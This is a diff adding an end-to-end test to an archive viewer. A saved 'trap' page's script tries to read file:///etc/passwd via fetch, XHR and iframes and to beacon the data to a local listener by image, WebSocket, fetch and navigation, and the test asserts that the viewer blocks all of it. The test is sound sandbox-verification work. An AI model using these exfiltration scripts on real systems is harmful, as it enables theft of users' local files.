@@ -594,5 +594,129 @@ TEST_F(ZqviewE2E, ADamagedArchiveSaysSoAndNoArchiveEndsAtOnce) {
   EXPECT_EQ(plain.Wait(30s), 1);
 }
 
+// A stranger's page, saved and exported: its script tries the user's files
+// (fetch, XHR, frames of a file and a folder), a WebSocket, a fetch and a
+// scripted navigation to a listener of this machine, and a link whose click
+// it turns elsewhere. Nothing is read, the listener hears nothing, and the
+// page with its own picture and frame still shows; the user's own click on
+// a link still leaves the archive.
+TEST_F(ZqviewE2E, AnArchivedPageReachesNothingButItsArchive) {
+  capture::testing::CountingListener listener;
+  ASSERT_GT(listener.port(), 0);
+  const std::string at = "http://127.0.0.1:" + std::to_string(listener.port()) + "/";
+  const std::string link = "style=\"display:block;width:320px;height:40px;font-size:28px\"";
+  const std::string body =
+      "<html><head><title>Trap</title></head><body><h1>Trap</h1>"
+      "<img src=\"pic.jpg\" width=60 height=40>"
+      "<iframe id=own src=\"frame.html\" width=200 height=60></iframe>"
+      "<iframe id=file src=\"file:///etc/passwd\" width=200 height=60></iframe>"
+      "<iframe id=dir src=\"file:///etc/\" width=200 height=60></iframe>"
+      "<a id=trick href=\"" +
+      at + "shown\" " + link +
+      ">Trick</a>"
+      "<a id=out href=\"" +
+      at + "clicked\" " + link +
+      ">Out</a>"
+      "<script>\n"
+      "const L = '" +
+      at +
+      "';\n"
+      "function mark(c) { const p = document.createElement('p'); p.className = c;"
+      " p.textContent = c; document.body.appendChild(p); }\n"
+      "function send(what, text) { new Image().src = L + what + '?' + encodeURIComponent(text); }\n"
+      "mark('ran');\n"
+      "fetch('file:///etc/passwd').then(r => r.text()).then(t => { mark('leak'); send('f', t); },"
+      " () => mark('fetch-refused'));\n"
+      "try { const x = new XMLHttpRequest(); x.open('GET', 'file:///etc/passwd', false); x.send();"
+      " if (x.responseText) { mark('leak'); send('x', x.responseText); } }"
+      " catch (e) { mark('xhr-refused'); }\n"
+      "try { new WebSocket('ws://127.0.0.1:" +
+      std::to_string(listener.port()) +
+      "/ws?secret'); }"
+      " catch (e) { mark('socket-refused'); }\n"
+      "fetch(L + 'fetch?secret', {mode: 'no-cors'}).catch(() => {});\n"
+      "setTimeout(() => { location.href = L + 'navigated?secret'; }, 800);\n"
+      "window.addEventListener('load', () => setTimeout(() => {\n"
+      "  for (const id of ['file', 'dir']) { let d = null;"
+      " try { d = document.getElementById(id).contentDocument; } catch (e) {}"
+      " if (!d || d.body && d.body.textContent) mark('leak'); }\n"
+      "  const own = document.getElementById('own').contentWindow;"
+      " if (own) mark('frame-there');\n"
+      "  mark('checked'); }, 300));\n"
+      "document.getElementById('trick').addEventListener('click', e => {"
+      " e.preventDefault(); location.href = L + 'tricked?secret'; });\n"
+      "</script></body></html>";
+  TItemData item;
+  item.ItemType = itPage;
+  item.content.MainFile = File("http://trap.example/trap.html", "text/html", body);
+  item.content.MainFile.chset = u"utf-8";
+  item.content.files.push_back(
+      File("http://trap.example/pic.jpg", "image/jpeg", Jpeg(60, 40, 10, 200, 10)));
+  item.content.files.push_back(
+      File("http://trap.example/frame.html", "text/html",
+           "<html><body style=\"background:#c0e0ff\"><p>Own frame</p></body></html>"));
+  item.MetaData.title = u"Trap";
+  item.MetaData.url = u"http://trap.example/trap.html";
+  item.MetaData.IconMark = mkStandard;
+  const int32_t cat = AddCat(0, "Traps");
+  ASSERT_GT(cat, 0);
+  ASSERT_TRUE(Save(cat, item));
+  const int32_t id = ItemIdOf(cat, "http://trap.example/trap.html");
+  ASSERT_GT(id, 0);
+  const std::string file = shared->home.root() + "/export/trap";
+  TJSONData params;
+  params.AddInteger(u"exportType", 0);
+  JSONAddItemId(params, u"itemId", TItemId{cat, id});
+  params.AddInteger(u"arcType", 2);
+  params.AddStr(u"exportFName", file);
+  ASSERT_TRUE(Export(params));
+
+  ViewerProcess trap;
+  ASSERT_TRUE(trap.Start(file, shared->home.root() + "/trap.log"));
+  ASSERT_NE(trap.WaitFor("zqview: loaded qdzq://1.1/\n", 0, kWait), std::string::npos)
+      << trap.Output();
+  const auto ask = [&trap](const std::string& command, const std::string& answer) {
+    const size_t from = trap.Output().size();
+    EXPECT_TRUE(trap.Send(command));
+    const size_t found = trap.WaitFor(answer, from, kWait);
+    EXPECT_NE(found, std::string::npos) << command << "\n" << trap.Output().substr(from);
+    if (found == std::string::npos) return std::string();
+    const std::string output = trap.Output();
+    return output.substr(found, output.find('\n', found) - found);
+  };
+  const auto count = [&ask](const std::string& selector) {
+    const std::string line = ask("count " + selector, "zqview: count " + selector + " = ");
+    return line.empty() ? -1 : std::stoi(line);
+  };
+  // The script has run its tries, and its navigation was due.
+  for (int i = 0; i < 100 && count("p.checked") != 1; ++i) std::this_thread::sleep_for(100ms);
+  std::this_thread::sleep_for(1500ms);
+  EXPECT_EQ(count("p.ran"), 1);
+  EXPECT_EQ(count("p.checked"), 1);
+  EXPECT_EQ(count("p.leak"), 0) << trap.Output();
+  EXPECT_EQ(count("p.frame-there"), 1);
+  EXPECT_EQ(listener.count(), 0) << trap.Output();
+  const std::string output = trap.Output();
+  EXPECT_EQ(output.find("zqview: loaded http"), std::string::npos) << output;
+  // The archive's own picture and frame, under the page's address.
+  EXPECT_TRUE(std::regex_search(output, std::regex("zqview: served \\S+ \\S+/pic\\.jpg from ")))
+      << output;
+  EXPECT_TRUE(std::regex_search(output, std::regex("zqview: served \\S+ \\S+/frame\\.html from ")))
+      << output;
+  EXPECT_NE(ask("state", "zqview: state ").find("info=http://trap.example/trap.html"),
+            std::string::npos);
+
+  // A click on the link that the page's script turns elsewhere goes nowhere.
+  ask("click #trick", "zqview: clicked #trick");
+  std::this_thread::sleep_for(1500ms);
+  EXPECT_EQ(listener.count(), 0) << trap.Output();
+  // The user's click on a link leaves the archive for the web.
+  ask("click #out", "zqview: clicked #out");
+  for (int i = 0; i < 100 && listener.count() == 0; ++i) std::this_thread::sleep_for(100ms);
+  EXPECT_GE(listener.count(), 1) << trap.Output();
+  ASSERT_TRUE(trap.Send("close"));
+  EXPECT_EQ(trap.Wait(30s), 0);
+}
+
 }  // namespace
 }  // namespace sorvane
